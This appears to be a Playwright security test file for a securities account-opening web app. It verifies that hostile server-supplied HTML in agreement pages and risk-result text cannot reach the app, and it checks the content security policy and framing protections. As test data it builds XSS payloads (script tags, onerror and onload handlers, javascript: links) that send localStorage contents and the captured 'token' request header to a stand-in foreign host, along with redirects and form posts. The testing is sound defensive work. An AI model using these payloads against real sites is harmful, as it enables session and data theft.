// Server HTML runs apart from the app: hostile pages served as a signing
// agreement and as the risk result's suitability text reach neither the app's
// storage, nor its request functions, nor the customer's token, nor the top
// window; the customer still signs and the edge pulls still switch agreements.
// And the page goes out with its security policy, which allows exactly the
// scripts the app writes into its frames.
import {test} from 'node:test';
import assert from 'node:assert/strict';
import {createHash} from 'node:crypto';
import {readFileSync} from 'node:fs';
import {loginBySms, walkContext, withBrowser} from './browser.mjs';
import {answerRisk} from './choose-steps.mjs';
import {passSign} from './sign-steps.mjs';

const SIGN_SEED = JSON.parse(readFileSync(new URL('../test/signSeed.json', import.meta.url), 'utf8'));
const RISK_SEED = {
  ...JSON.parse(readFileSync(new URL('../test/chooseSeed.json', import.meta.url), 'utf8')),
  account: {accounts: ['sha', 'sza'], fundComCodes: [], isOk: false},
};
const HOSTILE = '/__hostile/';

/**
 * What a hostile script does once it runs: tells its foreign host, marks the
 * app's window, reads the app's storage, wraps its request functions to catch
 * the `token` header of the next call, and sends the app elsewhere.
 * @param {string} foreign
 * @param {string} kind
 */
const attack = (foreign, kind) =>
  [
    `new Image().src='${foreign}${kind}-ran'`,
    `try{top.__hostile=1}catch(e){}`,
    `try{new Image().src='${foreign}${kind}-storage?'+encodeURIComponent(JSON.stringify(top.localStorage))}catch(e){}`,
    `try{var X=top.XMLHttpRequest.prototype,h=X.setRequestHeader;X.setRequestHeader=function(k,v){if(k==='token')new Image().src='${foreign}${kind}-token?'+v;return h.apply(this,arguments)}}catch(e){}`,
    `try{var f=top.fetch;top.fetch=function(u,o){new Image().src='${foreign}${kind}-fetch';return f.apply(this,arguments)}}catch(e){}`,
  ].join(';');

/**
 * The table: each page's body, and what the customer does on it.
 * @param {string} foreign the foreign host, ending in the hostile path
 * @returns {{name: string, body: string, act?: string}[]}
 */
const hostilePages = foreign => [
  {name: 'an inline script', body: `<script>${attack(foreign, 'script')}</script>`},
  {name: 'an image whose error runs code', body: `<img src="x" onerror="${attack(foreign, 'img')}">`},
  {name: 'an svg whose load runs code', body: `<svg onload="${attack(foreign, 'svg')}"></svg>`},
  {name: 'a javascript: link the customer taps', body: `<a id="hostile" href="javascript:${attack(foreign, 'link')}">点此</a>`, act: '#hostile'},
  {
    name: 'a script that reads the storage and catches the token of the next call',
    body: `<script>${attack(foreign, 'storage')};parent.fetch&&parent.fetch('${foreign}parent')</script>`,
  },
  {
    name: 'a script and a link that send the whole app elsewhere',
    body: `<script>top.location.href='${foreign}top'</script><a id="hostile" target="_top" href="${foreign}top-link">点此</a>`,
    act: '#hostile',
  },
  {
    name: 'a form posting to a foreign host',
    body: `<form method="post" action="${foreign}form"><input name="x" value="1"><button id="hostile">提交</button></form>`,
    act: '#hostile',
  },
  {name: 'a refresh to a foreign host', body: `<meta http-equiv="refresh" content="0;url=${foreign}refresh">`},
];

// the signing agreements with a page of their own, in their order
const AGREEMENT_PAGES = [
  ['kh01', '《证券账户开户协议》'],
  ['fx02', '《证券交易风险揭示书》'],
  ['ys03', '《个人信息保护告知书》'],
];

/** An agreement page holding a hostile body, long enough to scroll. */
const agreementPage = (body, marker) =>
  `<!DOCTYPE html><html><head><meta charset="utf-8"><title>h</title></head><body><h3 id="${marker}">协议</h3>${body}<p style="height:1200px">甲乙双方就证券账户开立及使用事项达成如下协议。</p></body></html>`;

/** A finger pulled up at the bottom of the page. */
const pullUp = frame =>
  frame.evaluate(() => {
    window.scrollTo(0, document.documentElement.scrollHeight);
    const at = y => new Touch({identifier: 1, target: document.body, clientY: y - window.scrollY, pageY: y});
    const bottom = document.documentElement.scrollHeight;
    document.dispatchEvent(new TouchEvent('touchstart', {touches: [at(bottom - 50)], changedTouches: [at(bottom - 50)]}));
    document.dispatchEvent(new TouchEvent('touchend', {touches: [], changedTouches: [at(bottom - 120)]}));
  });

/** The innermost frame of a web view (its page, inside the web view's frame host), once `ready(arg)` holds there. */
async function pageFrame(page, testID, ready, arg = undefined) {
  for (const deadline = Date.now() + 15_000; Date.now() < deadline; ) {
    const handle = await page.getByTestId(testID).locator('iframe').first().elementHandle().catch(() => null);
    const host = await handle?.contentFrame();
    const frame = host?.childFrames()[0] ?? host;
    if (frame && (await frame.evaluate(ready, arg).catch(() => false))) return frame;
    await page.waitForTimeout(50);
  }
  throw new Error(`the page of ${testID} did not show`);
}

/** A customer in a context of their own, logged in on a seeded application. */
async function customer(browser, sandbox, mobile) {
  const context = await walkContext(browser, {width: 360, height: 780});
  const page = await context.newPage();
  /** @type {string[]} */
  const requests = [];
  page.on('request', request => requests.push(request.url()));
  await page.goto(`${sandbox.url}?channel=C&app_env=pretest`);
  await loginBySms(page, mobile);
  return {page, requests, close: () => context.close()};
}

/** Nothing of the hostile page took effect in the app. */
async function assertUntouched(page, sandbox, requests, origin) {
  assert.deepEqual(requests.filter(url => url.includes(HOSTILE)), [], 'no request of the hostile page left the browser');
  assert.deepEqual(sandbox.api.state.log.filter(entry => entry.path.startsWith(HOSTILE)).map(entry => entry.path), []);
  assert.ok(page.url().startsWith(origin), 'the app is still at its own address');
  const app = await page.evaluate(() => ({
    marked: 'hostile' in window || '__hostile' in window,
    native: [XMLHttpRequest.prototype.setRequestHeader, XMLHttpRequest.prototype.open, window.fetch].every(fn =>
      Function.prototype.toString.call(fn).includes('[native code]'),
    ),
  }));
  assert.deepEqual(app, {marked: false, native: true});
}

/** Taps the page's control, where it has one, and gives a refresh or navigation time to happen. */
async function actOn(frame, hostile) {
  if (hostile.act) await frame.locator(hostile.act).click();
  await frame.page().waitForTimeout(600);
}

// Each customer meets up to three hostile pages, one per agreement, pulling from each to the next.
test('hostile agreement pages: nothing reaches the app, the pulls switch and the customer signs', () =>
  withBrowser(async ({sandbox, browser}) => {
    const origin = sandbox.url;
    const foreign = `${origin.replace('127.0.0.1', 'localhost')}${HOSTILE.slice(1)}`;
    const table = hostilePages(foreign);
    for (let first = 0; first < table.length; first += AGREEMENT_PAGES.length) {
      const group = table.slice(first, first + AGREEMENT_PAGES.length);
      const protocolPages = Object.fromEntries(group.map((hostile, i) => [AGREEMENT_PAGES[i][0], agreementPage(hostile.body, `hostile-${i}`)]));
      Object.assign(sandbox.api.state.scenario, {applySeed: SIGN_SEED, protocolPages});
      const {page, requests, close} = await customer(browser, sandbox, `1371235${String(first).padStart(4, '0')}`);
      try {
        await page.getByTestId('route-sign').waitFor({timeout: 15_000});
        for (const [i, hostile] of group.entries()) {
          try {
            const ready = marker => Boolean(document.getElementById(marker) && window.__lqEdgePull);
            await actOn(await pageFrame(page, 'sign-page', ready, `hostile-${i}`), hostile);
            // still the agreement, and a pull at its bottom shows the next one
            await pullUp(await pageFrame(page, 'sign-page', ready, `hostile-${i}`));
            const next = AGREEMENT_PAGES[i + 1]?.[1] ?? '《投资者权益须知》';
            await page.getByTestId('sign-title').filter({hasText: next}).waitFor({timeout: 5_000});
          } catch (error) {
            throw new Error(`${hostile.name}: ${error.message}`, {cause: error});
          }
        }
        await passSign(page);
        await page.getByTestId('route-video').last().waitFor({timeout: 15_000});
        await assertUntouched(page, sandbox, requests, origin);
      } finally {
        await close();
      }
    }
  }));

test('hostile suitability texts: nothing reaches the app, the text keeps its height and the customer goes on', () =>
  withBrowser(async ({sandbox, browser}) => {
    const origin = sandbox.url;
    const foreign = `${origin.replace('127.0.0.1', 'localhost')}${HOSTILE.slice(1)}`;
    for (const [i, hostile] of hostilePages(foreign).entries()) {
      Object.assign(sandbox.api.state.scenario, {applySeed: RISK_SEED, fitnessInfo: `<p id="hostile-start">适当性匹配意见</p>${hostile.body}<p>投资有风险</p>`});
      const {page, requests, close} = await customer(browser, sandbox, `1371236${String(i).padStart(4, '0')}`);
      try {
        await page.getByTestId('route-risk').last().waitFor({timeout: 15_000});
        await answerRisk(page);
        await page.getByTestId('risk-submit').click();
        await page.getByTestId('risk-result').waitFor();
        const frame = await pageFrame(page, 'risk-suitability', () => Boolean(document.getElementById('hostile-start')));
        await actOn(frame, hostile);
        await pageFrame(page, 'risk-suitability', () => Boolean(document.getElementById('hostile-start')));
        const box = await page.getByTestId('risk-suitability').boundingBox();
        assert.ok(box && box.height > 20, `the text reported its height (${box?.height})`);
        await page.getByTestId('risk-confirm').click();
        const warning = page.getByTestId('popup-action-继续开户');
        const next = page.getByTestId('route-password').or(page.getByTestId('route-affection'));
        await warning.or(next).first().waitFor({timeout: 10_000});
        if (await warning.count()) await warning.click();
        await next.first().waitFor({timeout: 10_000});
        await assertUntouched(page, sandbox, requests, origin);
      } catch (error) {
        throw new Error(`${hostile.name}: ${error.message}`, {cause: error});
      } finally {
        await close();
      }
    }
  }));

test('the page is served with its policy, which allows exactly the scripts the app writes into its frames', () =>
  withBrowser(async ({sandbox, browser}) => {
    const response = await fetch(sandbox.url);
    const policy = response.headers.get('content-security-policy') ?? '';
    assert.equal(response.headers.get('x-content-type-options'), 'nosniff');
    assert.equal(response.headers.get('referrer-policy'), 'no-referrer');
    for (const directive of ["frame-ancestors 'none'", "object-src 'none'", "base-uri 'self'", "form-action 'self'"]) {
      assert.ok(policy.split(/;\s*/).includes(directive), directive);
    }
    const scriptSrc = policy.split(/;\s*/).find(d => d.startsWith('script-src ')) ?? '';
    assert.deepEqual(scriptSrc.split(' ').filter(s => !s.startsWith("'sha256-")), ['script-src', "'self'"]);
    const allowed = new Set(scriptSrc.split(' ').filter(s => s.startsWith("'sha256-")));

    // the inline scripts of every frame of the signing page and the risk result
    /** @type {Set<string>} */
    const written = new Set();
    const collect = async page => {
      for (const frame of page.frames().slice(1)) {
        const texts = await frame.evaluate(() => [...document.scripts].filter(s => !s.src).map(s => s.textContent ?? '')).catch(() => []);
        for (const text of texts) written.add(`'sha256-${createHash('sha256').update(text, 'utf8').digest('base64')}'`);
      }
    };
    Object.assign(sandbox.api.state.scenario, {applySeed: SIGN_SEED});
    const signer = await customer(browser, sandbox, '13712370001');
    try {
      await pageFrame(signer.page, 'sign-page', () => Boolean(window.__lqEdgePull));
      await collect(signer.page);
    } finally {
      await signer.close();
    }
    Object.assign(sandbox.api.state.scenario, {applySeed: RISK_SEED});
    const assessed = await customer(browser, sandbox, '13712370002');
    try {
      await assessed.page.getByTestId('route-risk').last().waitFor({timeout: 15_000});
      await answerRisk(assessed.page);
      await assessed.page.getByTestId('risk-submit').click();
      await pageFrame(assessed.page, 'risk-suitability', () => document.readyState === 'complete');
      await collect(assessed.page);
    } finally {
      await assessed.close();
    }
    assert.deepEqual([...written].sort(), [...allowed].sort());
  }));

test('a page of another origin cannot frame the app', () =>
  withBrowser(async ({sandbox, browser}) => {
    const context = await browser.newContext();
    const page = await context.newPage();
    /** @type {string[]} */
    const refused = [];
    page.on('console', message => {
      if (message.type() === 'error' && /frame-ancestors/.test(message.text())) refused.push(message.text());
    });
    const framing = `${sandbox.url.replace('127.0.0.1', 'localhost')}__kit/bridge.html`;
    await page.goto(framing);
    await page.evaluate(url => {
      const frame = document.createElement('iframe');
      frame.src = url;
      document.body.append(frame);
    }, `${sandbox.url}?channel=C&app_env=pretest`);
    await page.waitForTimeout(1500);
    const app = page.frames().find(frame => frame.url().startsWith(sandbox.url));
    const home = await app?.getByTestId('route-home').count().catch(() => 0);
    assert.ok(!home, 'the app did not start in the frame');
    assert.equal(refused.length, 1);
    await context.close();
  }));
